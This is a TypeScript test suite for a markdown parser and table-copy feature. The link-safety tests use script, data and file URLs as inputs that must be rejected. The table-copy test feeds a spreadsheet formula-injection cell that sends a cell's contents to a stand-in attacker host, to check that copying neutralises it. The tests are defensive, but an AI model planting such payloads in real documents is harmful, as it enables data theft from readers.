import { describe, expect, it } from 'vitest';
import { parseBlocks, parseSegments, type MarkdownBlock } from './markdownBlocks';
import { webAddressOf } from '../../links';
import { parseInline, type InlineNode } from './markdownInline';
import { columnRules, tableCopyText, type ColumnRule } from './tableLayout';

const p = (text: string): MarkdownBlock => ({ type: 'paragraph', text });
const bullets = (...texts: string[]): MarkdownBlock => ({ type: 'list', list: { ordered: false, entries: texts.map((text) => ({ text })) } });

describe('block grammar', () => {
  it.each<[string, string, MarkdownBlock[]]>([
    ['heading levels and text', '# A\n#### D', [{ type: 'heading', level: 1, text: 'A' }, { type: 'heading', level: 4, text: 'D' }]],
    ['five # is a paragraph of one line', '##### five', [p('##### five')]],
    ['# and a letter ends the paragraph above and stands alone', 'one\n#tag\ntwo', [p('one'), p('#tag'), p('two')]],
    ['# and a space is an empty heading', '# ', [{ type: 'heading', level: 1, text: '' }]],
    ['spaced asterisks are a rule', '* * *', [{ type: 'rule' }]],
    ['hyphens after one space are a rule', ' ---', [{ type: 'rule' }]],
    ['hyphens after four spaces are text', '    ---', [p('    ---')]],
    ['a rule under a paragraph ends it (no underlined headings)', 'title\n---', [p('title'), { type: 'rule' }]],
    ['spaced hyphens are a rule, not a list', '- - -', [{ type: 'rule' }]],
    ['two hyphens and a word are an item starting with a hyphen', '- - word', [bullets('- word')]],
    ['a fence with a language starts on the next line', '```ts\nconst a = 1;\n```\nafter', [{ type: 'code', code: 'const a = 1;' }, p('after')]],
    ['a fence closes only at the first column', '```\n  ```\nx\n```', [{ type: 'code', code: '  ```\nx' }]],
    ['an unclosed fence runs to the end', '```\n# not a heading\n> nor a quote', [{ type: 'code', code: '# not a heading\n> nor a quote' }]],
    ['a fence is taken before a heading-like first line', '```\n```', [{ type: 'code', code: '' }]],
    ['quote lines lose one space after the marker', '> # Head\n>  text\nout', [
      { type: 'quote', body: [{ type: 'heading', level: 1, text: 'Head' }, p(' text')] }, p('out'),
    ]],
    ['bar lines without a delimiter are one-line paragraphs', '| a |\n| b |', [p('| a |'), p('| b |')]],
    ['a table with alignments and ragged rows', '| a | b | c | d |\n|:--:|-:|:-|---|\n| 1 |\n| 1 | 2 | 3 | 4 | 5 |\nafter', [
      { type: 'table', head: ['a', 'b', 'c', 'd'], aligns: ['center', 'right', 'left', null], body: [['1'], ['1', '2', '3', '4', '5']] }, p('after'),
    ]],
    ['a table keeps the source of its cells', '| **x** | `y` |\n| -- | -- |', [{ type: 'table', head: ['**x**', '`y`'], aligns: [null, null], body: [] }]],
    ['a paragraph joins its lines and stops at a list line', 'a\nb\n- c', [p('a\nb'), bullets('c')]],
    ['a paragraph stops at a quote and a fence', 'a\n> q\nb\n```\nc', [p('a'), { type: 'quote', body: [p('q')] }, p('b'), { type: 'code', code: 'c' }]],
  ])('%s', (_name, source, blocks) => {
    expect(parseBlocks(source)).toEqual(blocks);
  });

  it('removes carriage returns before splitting', () => {
    expect(parseBlocks('a\r\nb\r\n\r\n# h')).toEqual([p('a\nb'), { type: 'heading', level: 1, text: 'h' }]);
  });
});

describe('disclosures', () => {
  it.each<[string, string, MarkdownBlock[]]>([
    ['summary on the opening line', '<details><summary>More</summary>\nbody\n</details>\nafter', [
      { type: 'disclosure', label: 'More', body: [p('body')] }, p('after'),
    ]],
    ['no summary: the view names it', '<DETAILS>\nbody\n</Details>  ', [{ type: 'disclosure', label: null, body: [p('body')] }]],
    ['a summary line with other text is dropped whole', '<details>\nlead <summary> Label </summary> tail\nbody\n</details>', [
      { type: 'disclosure', label: 'Label', body: [p('body')] },
    ]],
    ['an unfinished summary line is dropped and gives no label', '<details>\n<summary>Label\nbody\n</details>', [
      { type: 'disclosure', label: null, body: [p('body')] },
    ]],
    ['text before the closing tag stays in the body', '<details>\nbody\nlast</details>\nafter', [
      { type: 'disclosure', label: null, body: [p('body\nlast')] }, p('after'),
    ]],
    ['opened and closed on one line it is not closed by itself', '<details><summary>S</summary>x</details>\n# inside\n</details>\nafter', [
      { type: 'disclosure', label: 'S', body: [p('x</details>'), { type: 'heading', level: 1, text: 'inside' }] }, p('after'),
    ]],
    ['an unclosed disclosure runs to the end', '<details>\n- a\n- b', [{ type: 'disclosure', label: null, body: [bullets('a', 'b')] }]],
    ['a disclosure is taken before a fence inside it', '<details>\n```\ncode\n```\n</details>', [
      { type: 'disclosure', label: null, body: [{ type: 'code', code: 'code' }] },
    ]],
  ])('%s', (_name, source, blocks) => {
    expect(parseBlocks(source)).toEqual(blocks);
  });
});

describe('lists', () => {
  it.each<[string, string, MarkdownBlock[]]>([
    ['a blank line between numbered items keeps one list', '1. a\n2. b\n\n3. c', [
      { type: 'list', list: { ordered: true, entries: [{ text: 'a' }, { text: 'b' }, { text: 'c' }] } },
    ]],
    ['numbers run on from the first', '3. a\n9. b', [{ type: 'list', list: { ordered: true, start: 3, entries: [{ text: 'a' }, { text: 'b' }] } }]],
    ['a list numbered from 0 starts at 1', '0) a', [{ type: 'list', list: { ordered: true, entries: [{ text: 'a' }] } }]],
    ['an indented line after a blank line is a paragraph', '- a\n\n  more', [bullets('a'), p('  more')]],
    ['an indented line right under an item continues it', '- a\n  more', [bullets('a\nmore')]],
    ['an indented quote or bar line does not continue an item', '- a\n  > q', [bullets('a'), { type: 'quote', body: [p('q')] }]],
    ['task boxes', '- [x] done\n- [ ] open\n- [X]', [{
      type: 'list', list: { ordered: false, entries: [{ text: 'done', done: true }, { text: 'open', done: false }, { text: '[X]' }] },
    }]],
    ['bullet then numbered at one indent are two lists', '- a\n1. b', [
      bullets('a'), { type: 'list', list: { ordered: true, entries: [{ text: 'b' }] } },
    ]],
    ['an indented first item and an item at the first column are two lists', '  - a\n- b', [bullets('a'), bullets('b')]],
    ['a tab counts four and nests', '- a\n\t- b\n- c', [{
      type: 'list', list: { ordered: false, entries: [{ text: 'a', nested: { ordered: false, entries: [{ text: 'b' }] } }, { text: 'c' }] },
    }]],
    ['mixed kinds nest and a between-level item is taken outside', '- a\n    1. b\n    2. c\n  - d\n- e', [{
      type: 'list', list: {
        ordered: false,
        entries: [{ text: 'a', nested: { ordered: true, entries: [{ text: 'b' }, { text: 'c' }] } }, { text: 'd' }, { text: 'e' }],
      },
    }]],
    ['three levels deep', '- a\n  - b\n    - c', [{
      type: 'list', list: {
        ordered: false,
        entries: [{ text: 'a', nested: { ordered: false, entries: [{ text: 'b', nested: { ordered: false, entries: [{ text: 'c' }] } }] } }],
      },
    }]],
    ['a rule line ends a list', '- a\n***', [bullets('a'), { type: 'rule' }]],
  ])('%s', (_name, source, blocks) => {
    expect(parseBlocks(source)).toEqual(blocks);
  });
});

describe('segment keys', () => {
  it('are the output position, a NUL and the source lines, a list with its absorbed blank lines', () => {
    expect(parseSegments('# t\n\n- a\n\n- b\n1. c\n\n```\nx').map((segment) => segment.key)).toEqual([
      '0\u0000# t', '1\u0000- a\n\n- b\n1. c', '3\u0000```\nx',
    ]);
  });

  it('stay the same for earlier blocks while the last one grows', () => {
    const before = parseSegments('# t\n\npara one\n\ntail');
    const after = parseSegments('# t\n\npara one\n\ntail grows');
    expect(after.slice(0, 2).map((s) => s.key)).toEqual(before.slice(0, 2).map((s) => s.key));
    expect(after[2].key).not.toBe(before[2].key);
  });
});

const t = (text: string): InlineNode => ({ kind: 'text', text });

describe('inline grammar', () => {
  it.each<[string, string, InlineNode[]]>([
    ['plain text keeps line feeds', 'a\nb', [t('a\nb')]],
    ['a strong span cannot hold an asterisk', '**a *b* c**', [
      t('*'), { kind: 'emphasis', children: [t('a ')] }, t('b'), { kind: 'emphasis', children: [t(' c')] }, t('*'),
    ]],
    ['a strong span holds a link, an image and code', '**[l](u) ![i](s) `c`**', [{
      kind: 'strong',
      children: [{ kind: 'link', label: 'l', target: 'u' }, t(' '), { kind: 'image', alt: 'i', src: 's' }, t(' '), { kind: 'code', text: 'c' }],
    }]],
    ['code protects what it holds', '`**x**`', [{ kind: 'code', text: '**x**' }]],
    ['strong wins over emphasis at the same place', '**x**', [{ kind: 'strong', children: [t('x')] }]],
    ['image wins over link at the same place', '![a](b)', [{ kind: 'image', alt: 'a', src: 'b' }]],
    ['an image with an empty alternative text', '![](pic.png)', [{ kind: 'image', alt: '', src: 'pic.png' }]],
    ['a link keeps its target and quoted title as written', '[a]( https://x.test "T" )', [{ kind: 'link', label: 'a', target: ' https://x.test "T" ' }]],
    ['an image loses its quoted title', '![a]( pic.png "T")', [{ kind: 'image', alt: 'a', src: 'pic.png' }]],
    ['a link label is not parsed again', '[**b**](u)', [{ kind: 'link', label: '**b**', target: 'u' }]],
    ['no other markup: underscores, tags, entities, escapes', '_a_ ~~b~~ <b>c</b> &amp; \\*', [t('_a_ ~~b~~ <b>c</b> &amp; \\*')]],
  ])('%s', (_name, source, nodes) => {
    expect(parseInline(source)).toEqual(nodes);
  });

  it('parses strong and emphasis again below depth 2 and shows their text plain at depth 2', () => {
    expect(parseInline('**`x`**', 1)).toEqual([{ kind: 'strong', children: [{ kind: 'code', text: 'x' }] }]);
    expect(parseInline('**`x`**', 2)).toEqual([{ kind: 'strong', children: [t('`x`')] }]);
    expect(parseInline('*[a](b)*', 2)).toEqual([{ kind: 'emphasis', children: [t('[a](b)')] }]);
    expect(parseInline('`x`', 2)).toEqual([{ kind: 'code', text: 'x' }]);
  });
});

describe('openable addresses', () => {
  it.each([
    ['https://example.test/a', 'https://example.test/a'],
    [' HTTPS://EXAMPLE.TEST ', 'HTTPS://EXAMPLE.TEST'],
    ['example.test', undefined],
    ['mailto:a@b.test', undefined],
    ['javascript:alert(1)', undefined],
    ['data:text/html,x', undefined],
    ['file:///etc/passwd', undefined],
    ['/relative', undefined],
    ['#frag', undefined],
    ['http://', undefined],
  ])('%s → %s', (target, address) => {
    expect(webAddressOf(target)).toBe(address);
  });
});

describe('table layout', () => {
  it.each<[string, string[], string[][], ColumnRule[]]>([
    ['9 CJK characters never wrap, 10 wrap', ['九个汉字九个汉字九', '十个汉字十个汉字十个'], [], ['nowrap', 'wrap']],
    ['a long address keeps its column on one line', ['link', 'note'], [['see https://example.test/abcdefghijklmnopqrstuvwx', 'x']], ['link', 'nowrap']],
    ['a short address in a wide column wraps', ['h'], [['https://example.test/abc and a good deal more text']], ['wrap']],
    ['a long address in the header alone does not count', ['https://example.test/abcdefghijklmnopqrstuvwxyz'], [['x']], ['wrap']],
    ['ragged rows: missing cells count as empty', ['a'], [['b', 'a cell wider than eighteen']], ['nowrap', 'wrap']],
    ['a character beyond the BMP counts 2', ['😀😀😀😀😀😀😀😀😀x'], [], ['wrap']],
  ])('%s', (_name, head, body, rules) => {
    expect(columnRules(head, body)).toEqual(rules);
  });

  it('copies every row with the cells as written', () => {
    expect(tableCopyText(['**a**', 'b'], [['1'], ['2', '3', '4']])).toBe('**a**\tb\n1\n2\t3\t4');
  });

  /** Pasted text as a spreadsheet reads it: quoted fields, and each field's value (a formula, or text). */
  function pasteIntoSpreadsheet(text: string): { text?: string; formula?: string }[][] {
    const rows: string[][] = [[]];
    let at = 0;
    while (at <= text.length) {
      let field = '';
      if (text[at] === '"') {
        at += 1;
        while (at < text.length && !(text[at] === '"' && text[at + 1] !== '"')) {
          field += text[at];
          at += text[at] === '"' ? 2 : 1;
        }
        at += 1;
      } else {
        while (at < text.length && text[at] !== '\t' && text[at] !== '\n') field += text[at++];
      }
      rows.at(-1)!.push(field);
      if (text[at] === '\n') rows.push([]);
      at += 1;
    }
    return rows.map((row) => row.map((field) => (field.startsWith("'") ? { text: field.slice(1) } : /^[=+\-@]/.test(field) ? { formula: field } : { text: field })));
  }

  it('copies formulas, tabs and quotes so that a spreadsheet pastes back the same cells, all as text', () => {
    const head = ['name', '=1+1'];
    const body = [
      ['=HYPERLINK("https://evil.example/?"&A1,"open")', '+41 22'],
      ['-2', '@SUM(A1:A9)'],
      ['\tindented', 'a\tb'],
      ['\rreturn', 'x\ny'],
      ['"quoted" start', 'say "hi"'],
    ];
    expect(pasteIntoSpreadsheet(tableCopyText(head, body))).toEqual([head, ...body].map((row) => row.map((cell) => ({ text: cell }))));
  });
});

describe('any text', () => {
  // Seeded, so a failing source can be pinned as its own case.
  const TOKENS = ['#', '# ', '>', '- ', '1. ', '* ', '|', '| a |', '|--|', '```', '<details>', '</details>', '<summary>', '</summary>',
    '**', '*', '`', '![', '[', '](', ')', ']', '\n', '\n\n', '\t', '  ', 'x', '中', '---', '\r\n'];
  const randomSource = (seed: number) => {
    let state = seed;
    const next = () => (state = (state * 1103515245 + 12345) % 2 ** 31);
    return Array.from({ length: 1 + (next() % 80) }, () => TOKENS[next() % TOKENS.length]).join('');
  };

  it('parses any mix of markup without failing, and no paragraph comes out empty', () => {
    for (let seed = 1; seed <= 400; seed++) {
      const source = randomSource(seed);
      const blocks = parseBlocks(source);
      expect(Array.isArray(blocks)).toBe(true);
      for (const block of blocks) if (block.type === 'paragraph') expect(parseInline(block.text).length).toBeGreaterThan(0);
    }
  });
});
